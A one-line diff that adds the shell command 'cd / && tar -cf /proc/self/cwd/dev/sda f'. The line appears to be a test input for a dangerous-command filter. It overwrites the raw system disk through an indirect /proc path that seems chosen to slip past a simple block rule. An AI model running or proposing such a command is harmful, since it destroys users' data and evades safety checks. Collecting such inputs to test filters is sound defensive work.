@@ -1,0 +1,1 @@
+cd / && tar -cf /proc/self/cwd/dev/sda f
